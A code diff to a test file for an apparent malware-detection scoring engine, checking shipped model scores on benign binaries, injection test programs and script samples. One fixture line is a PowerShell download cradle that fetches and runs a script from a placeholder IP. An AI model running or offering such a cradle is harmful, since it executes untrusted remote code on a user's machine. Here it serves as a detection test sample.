@@ -3,12 +3,14 @@ import assert from 'node:assert/strict';
 import { readFileSync } from 'node:fs';
 import { join } from 'node:path';
 import { extractPE } from '../../../src/devmode/agent/features/pe.ts';
-import { extractScript } from '../../../src/devmode/agent/features/script/index.ts';
 import { inputWidth, runModel } from '../../../tools/models/runtime.ts';
 import { medianRow, singleTraitRows } from '../../../tools/models/shipped/index.ts';
 import { debianPackage } from '../../devmode/agent/fixtures/debian.ts';
 import { mingwPrograms } from '../../devmode/agent/fixtures/mingw.ts';
-import { shipped, thresholds, type Shipped } from './helpers.ts';
+import { Engine } from '../../../src/devmode/agent/engine/index.ts';
+import { scratchDirs } from '../../helpers/scratch.ts';
+import { baseBlobs, makePack, writeHeadsFolder, type BlobValue } from '../../devmode/agent/fixtures/models.ts';
+import { readPack, shipped, thresholds, type Shipped } from './helpers.ts';
 
 const MODELS = [
   { config: 'pe.config.json', width: 88, files: ['model_lgbm.onnx', 'model_lgbm_v2.onnx'] },
@@ -99,25 +101,42 @@ describe('the decision thresholds', () => {
   });
 });
 
+// The shipped files in a pack of their own, scored by the scoring engine itself: its ensemble
+// mean, its bars and its verdicts.
+let engine: Engine;
+const scratch = scratchDirs('models-engine-');
+before(async () => {
+  const blobs: Record<string, BlobValue> = { ...baseBlobs({ thr: thresholds() }) };
+  for (const f of ['pe_malware/ensemble.json', 'pe_malware/model_lgbm.onnx', 'pe_malware/model_lgbm_v2.onnx', 'script_malware/model.onnx']) blobs[f] = readPack(f);
+  engine = await Engine.fromPack(makePack(blobs), { headsDir: writeHeadsFolder(scratch()) });
+});
+
 describe('files the models never saw', () => {
-  const pe = (): Shipped => loaded.get('pe.config.json')!;
-  const script = (): Shipped => loaded.get('script.config.json')!;
-  const peScore = (bytes: Buffer): Promise<number> => pe().score(extractPE(bytes)!.vector);
-  const scriptScore = (text: string | Buffer, name: string): Promise<number> => script().score(extractScript(text, name).vector);
+  const peScore = async (f: string): Promise<number> => (await engine.scorePE(readFileSync(f), f))!.score;
+  const scriptScore = async (text: string | Buffer, name: string): Promise<number> => (await engine.scoreScript(text, name)).score;
+
+  test('the engine scores programs with the shipped ensemble\'s weighted mean', async () => {
+    const pe = loaded.get('pe.config.json')!;
+    for (const f of [mingwPrograms().tool64, join(debianPackage('nsis-common'), 'usr/share/nsis/Stubs/bzip2-x86-unicode')]) {
+      const want = await pe.score(extractPE(readFileSync(f))!.vector);
+      assert.ok(Math.abs((await peScore(f)) - want) < 1e-6, f);
+    }
+  });
 
   test('zlib1.dll (x86 and x64) and the signed shim stay below the program defend bar', async () => {
     const zlib = debianPackage('libz-mingw-w64');
     const shim = debianPackage('shim-signed');
     for (const f of [join(zlib, 'usr/i686-w64-mingw32/lib/zlib1.dll'), join(zlib, 'usr/x86_64-w64-mingw32/lib/zlib1.dll'), join(shim, 'usr/lib/shim/shimx64.efi.signed')]) {
-      const p = await peScore(readFileSync(f));
-      assert.ok(p < thresholds().pe_defend_confirm_min!, `${f}: ${p}`);
+      const r = (await engine.scorePE(readFileSync(f), f))!;
+      assert.ok(r.score < thresholds().pe_defend_confirm_min!, `${f}: ${r.score}`);
+      assert.notEqual(r.verdict, 'likely_malicious');
     }
   });
 
   test('the mingw injection programs (x86 and x64) reach the program alert bar', async () => {
     const { tool32, tool64 } = mingwPrograms();
     for (const f of [tool32, tool64]) {
-      const p = await peScore(readFileSync(f));
+      const p = await peScore(f);
       assert.ok(p >= thresholds().pe_alert_min!, `${f}: ${p}`);
     }
   });
@@ -138,7 +157,7 @@ describe('files the models never saw', () => {
     'Invoke-Expression (New-Object Net.WebClient).DownloadString("http://198.51.100.7/a.ps1")',
   ].join('\n') + '\n';
 
-  // Measured below the bar by the shipped model (0.908 against 0.939): a miss that stays
+  // Measured below the bar by the shipped model (0.913 against 0.938): a miss that stays
   // reported, not trained away.
   test('a five-line PowerShell download cradle reaches the script alert bar', { todo: 'measured below the script alert bar' }, async () => {
     const p = await scriptScore(CRADLE, 'cradle.ps1');
